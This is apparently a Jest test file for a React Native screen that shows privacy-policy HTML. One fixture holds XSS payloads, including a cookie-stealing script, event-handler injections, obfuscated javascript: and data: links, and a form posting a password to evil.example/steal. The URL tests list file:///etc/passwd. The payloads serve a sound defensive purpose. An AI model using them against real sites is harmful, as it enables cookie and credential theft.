import { fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'react-native';

import { ConfigModel } from '@/common/models/config_model';
import { ProviderHost } from '@/core/provider_host';
import { sl } from '@/core/service_locator';
import { Platform } from '@/platform/platform_token';
import { SplashProvider } from '@/common/providers/splash_provider';
import type { SplashRepo } from '@/common/repositories/splash_repo';
import { createFakePlatform } from '@/platform/fake_platform';
import type { FakePlatform } from '@/platform/fake_platform';

import { HtmlViewerScreen, inertDocument, launchableAddress, textDirection } from './html_viewer_screen';

jest.mock('@/core/navigation', () => ({ ...jest.requireActual('@/core/navigation'), popRoute: jest.fn() }));

let platform: FakePlatform;

// The test renderer has no image loader; answer the size question a turn later, as the phone does.
beforeEach(() => {
  jest.spyOn(Image, 'getSize').mockImplementation((_uri, success) => {
    setTimeout(() => success?.(4000, 2000), 0);
    return Promise.resolve({ width: 4000, height: 2000 });
  });
});
afterEach(() => jest.restoreAllMocks());

function renderPage(pages: { privacyPolicy?: string | null; termsAndConditions?: string | null } | null, isPrivacyPolicy = true) {
  sl.reset();
  platform = createFakePlatform({ apiBaseUrl: 'http://127.0.0.1:9' });
  sl.registerLazySingleton(Platform, () => platform);
  const splash = new SplashProvider({} as SplashRepo);
  splash.configModel = pages === null ? null : new ConfigModel(pages);
  render(
    <ProviderHost producers={[[SplashProvider, () => splash]]}>
      <HtmlViewerScreen isPrivacyPolicy={isPrivacyPolicy} />
    </ProviderHost>,
  );
}

const HOSTILE = `
<h1>Privacy</h1>
<script>window.stolen = document.cookie; document.write("SCRIPT RAN")</script>
<style>h1 { display: none }</style>
<p onclick="window.stolen = 1" onmouseover="alert(2)">Plain paragraph</p>
<a href="javascript:alert(document.cookie)">script link</a>
<a href=" JaVa&#x09;ScRiPt:alert(1)">hidden script link</a>
<a href="data:text/html,<script>alert(1)</script>">data link</a>
<iframe src="https://evil.example/frame">IFRAME FALLBACK</iframe>
<form action="https://evil.example/steal" method="post">
  <label>Password</label><input name="password" value="FORM FIELD"><button>SUBMIT BUTTON</button>
</form>
<object data="https://evil.example/x.swf">OBJECT FALLBACK</object>
<img src="x" onerror="window.stolen = 2">
<a href="https://quellaro.example/help">help pages</a>`;

describe('HtmlViewerScreen', () => {
  it('shows the chosen page under its title, and an empty page when the configuration has none', () => {
    renderPage({ privacyPolicy: null, termsAndConditions: '<p>Deliver with care.</p>' }, false);
    expect(screen.getByText('الشروط والأحكام')).toBeTruthy();
    expect(screen.getByText('Deliver with care.')).toBeTruthy();

    renderPage({ privacyPolicy: null, termsAndConditions: '<p>Deliver with care.</p>' }, true);
    expect(screen.queryByText('Deliver with care.')).toBeNull();
    expect(screen.getByTestId('html-viewer-page')).toBeTruthy();

    renderPage(null, true);
    expect(screen.getByTestId('html-viewer-page')).toBeTruthy();
  });

  it('opens a web link with the URL launcher and stays open', async () => {
    renderPage({ privacyPolicy: '<p>Read <a href="https://quellaro.example/privacy">more</a>.</p>' });
    fireEvent.press(screen.getByText('more'));
    await Promise.resolve();
    expect(platform.urlLauncher.launched).toEqual(['https://quellaro.example/privacy']);
    expect(screen.getByTestId('html-viewer-screen')).toBeTruthy();
  });

  it('renders hostile markup inert: no script text, no embedded or form parts, no script links', async () => {
    renderPage({ privacyPolicy: HOSTILE });
    expect(screen.getByText('Plain paragraph')).toBeTruthy();
    for (const hidden of [/SCRIPT RAN/, /stolen/, /IFRAME FALLBACK/, /FORM FIELD/, /SUBMIT BUTTON/, /Password/, /OBJECT FALLBACK/]) {
      expect([hidden, screen.queryByText(hidden)?.props.children ?? null]).toEqual([hidden, null]);
    }
    for (const link of ['script link', 'hidden script link', 'data link']) fireEvent.press(screen.getByText(link));
    fireEvent.press(screen.getByText('help pages'));
    await Promise.resolve();
    expect(platform.urlLauncher.launched).toEqual(['https://quellaro.example/help']);
    expect((globalThis as { stolen?: unknown }).stolen).toBeUndefined();
  });

  it('limits a wide picture to the page width', () => {
    renderPage({ privacyPolicy: '<img src="https://quellaro.example/map.png" width="4000" height="2000">' });
    const image = screen.UNSAFE_getByType(Image);
    const style = Object.assign({}, ...[image.props.style].flat(3).filter(Boolean)) as { width?: number };
    expect(style.width).toBeLessThanOrEqual(750 - 20);
  });
});

describe('textDirection', () => {
  it.each([
    ['an English page', '<h1>Privacy</h1><p>مرحبا</p>', 'ltr'],
    ['an Arabic page after digits and markup', '<p>2024 — <b>سياسة الخصوصية</b> policy</p>', 'rtl'],
    ['a Hebrew page', '<p>מדיניות</p>', 'rtl'],
    ['a page of digits only: none, the app decides', '<p>12 34</p>', null],
    ['a dropped script does not count', '<script>var a</script><p>سياسة</p>', 'rtl'],
  ])('%s', (_name, html, expected) => {
    expect(textDirection(inertDocument(html))).toBe(expected);
  });

  it('lays an English page out left to right in the Arabic app', () => {
    renderPage({ privacyPolicy: '<ul><li>Your name</li></ul>' });
    const style = Object.assign({}, ...[screen.getByTestId('html-viewer-content').props.style].flat(3)) as { direction?: string };
    expect(style.direction).toBe('ltr');
  });
});

describe('launchableAddress', () => {
  it.each([
    ['https', 'https://quellaro.example/a', 'https://quellaro.example/a'],
    ['http', 'http://quellaro.example', 'http://quellaro.example'],
    ['mail', 'mailto:support@quellaro.test', 'mailto:support@quellaro.test'],
    ['phone', 'tel:+966112345678', 'tel:+966112345678'],
    ['javascript', 'javascript:alert(1)', null],
    ['javascript in capitals with white space', '  JavaScript :alert(1)', null],
    ['javascript split by a tab', 'java\tscript:alert(1)', null],
    ['data', 'data:text/html,hi', null],
    ['file', 'file:///etc/passwd', null],
    ['relative', '/help', null],
    ['empty', '', null],
  ])('%s', (_name, href, expected) => {
    expect(launchableAddress(href)).toBe(expected);
  });
});
